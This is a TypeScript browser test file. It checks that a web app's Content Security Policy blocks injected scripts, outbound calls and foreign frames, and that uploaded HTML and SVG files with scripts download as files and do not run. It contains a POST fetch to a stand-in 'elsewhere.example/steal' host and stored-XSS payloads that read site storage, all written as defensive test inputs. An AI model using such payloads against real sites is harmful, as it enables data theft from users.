import type { Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import { openHome, openMenu, signIn } from './flows';
import { encodeMultipart } from '../src/platform/http/multipart';
import { baseUrl, openApp } from './harness';

// The page's Content Security Policy: the app runs whole under it (no violation on its own
// screens, the player frame included), and what it does not allow is blocked. What anyone
// uploads never runs on the app's origin.

declare global {
  interface Window {
    __violations?: string[];
  }
}

/** Starts collecting the policy's violations on every document the page loads from now on. */
async function collectViolations(page: Page): Promise<void> {
  // The script runs at the start of each new document, so the list begins empty again after every
  // full page load.
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__violations?.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  // An init script doesn't touch the document that is already open; the reload puts the listener
  // in place before the app's own code runs.
  await page.reload();
}

const violations = (page: Page) => page.evaluate(() => window.__violations ?? []);

describe('the Content Security Policy', () => {
  test('is in the page, and the app runs under it without a violation', async () => {
    const { page } = await openApp();
    await collectViolations(page);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("default-src 'self'");
    expect(policy).toContain("object-src 'none'");

    // Signed in, Home shows the live streams' card.
    await signIn(page, '9420034001');
    await page.getByTestId('live-streaming-card').waitFor();
    await page.getByRole('button', { name: 'Live Streaming' }).click();
    await page.getByText('Gold bangles 1', { exact: true }).click();
    await page.getByTitle('Live stream player').waitFor();
    await page.getByRole('button', { name: 'back' }).first().click();
    await page.getByRole('button', { name: 'back' }).first().click();
    await openMenu(page);
    await page.getByRole('button', { name: 'Settings' }).waitFor();
    expect(await violations(page)).toEqual([]);
  });

  test('blocks an inline script, a call to another site and a frame of another site', async () => {
    const { page } = await openApp();
    await collectViolations(page);
    await openHome(page);
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      // An inline script runs during `append` itself, so `__ran` would already be set when it is
      // read below.
      document.head.append(script);
      let fetched = true;
      try {
        // A refused connection and an unreachable host both reject here. That the policy was the
        // cause shows only in the 'connect-src' report expected further down.
        await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' });
      } catch {
        fetched = false;
      }
      const frame = document.createElement('iframe');
      frame.src = 'https://elsewhere.example/';
      document.body.append(frame);
      return { ran: (window as unknown as { __ran?: boolean }).__ran === true, fetched };
    });
    expect(outcome).toEqual({ ran: false, fetched: false });
    // Reports arrive as events some time after the blocked action, hence the poll.
    // `arrayContaining` accepts them in any order and beside others.
    await expect.poll(() => violations(page)).toEqual(
      expect.arrayContaining(['script-src-elem inline', 'connect-src https://elsewhere.example/steal', 'frame-src https://elsewhere.example']),
    );
  });
});

describe("an upload on the app's origin", () => {
  /** Signs a customer in over the wire, as any client of the back-end can, and gives the session's cookie. */
  async function signedInCookie(mobileNo: string): Promise<string> {
    const post = (path: string, body: unknown, cookie?: string) =>
      fetch(`${baseUrl()}/api/user/${path}`, { method: 'POST', headers: { 'content-type': 'application/json', ...(cookie ? { cookie } : {}) }, body: JSON.stringify(body) });
    const cookie = (await post('mobileno/login', { mobileNo, hashCode: '' })).headers.getSetCookie()[0].split(';')[0];
    await post('verify/otp', { otpVal: '123456' }, cookie);
    return cookie;
  }

  async function upload(cookie: string, filename: string, contentType: string, text: string): Promise<string> {
    const form = encodeMultipart({ parts: [{ name: 'bucketName', value: 'profile' }, { name: 'attachment', filename, contentType, data: new TextEncoder().encode(text) }] });
    const res = await fetch(`${baseUrl()}/api/user/upload/file`, { method: 'PUT', headers: { cookie, 'content-type': form.contentType }, body: Buffer.from(form.bytes) });
    return ((await res.json()) as { data: { attachmentUrl: string[] } }).data.attachmentUrl[0];
  }

  // Each would list the signed-in customer's box files, were it a document of the app's origin.
  const READ_BOXES = 'navigator.storage.getDirectory().then(async (d) => { const names = []; for await (const n of d.keys()) names.push(n); document.title = names.join(); })';
  test.each([
    ['an HTML page declared text/html', 'page.html', 'text/html', `<!doctype html><script>${READ_BOXES}</script>`],
    ['an SVG with a script', 'ring.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg"><script>${READ_BOXES}</script></svg>`],
    ['a text file declared text/html', 'notes.txt', 'text/html', `<script>${READ_BOXES}</script>`],
  ])('%s opens as a download beside a signed-in app, not as a document', async (_label, filename, contentType, text) => {
    const { page, context } = await openApp();
    await signIn(page, '9420034001');
    const url = await upload(await signedInCookie('9420034002'), filename, contentType, text);

    const tab = await context.newPage();
    const download = tab.waitForEvent('download');
    const opened = await tab.goto(url).then(
      () => 'a document',
      () => 'no document',
    );
    expect(opened).toBe('no document');
    expect((await download).suggestedFilename()).toBe(url.split('/').pop());
  });
});
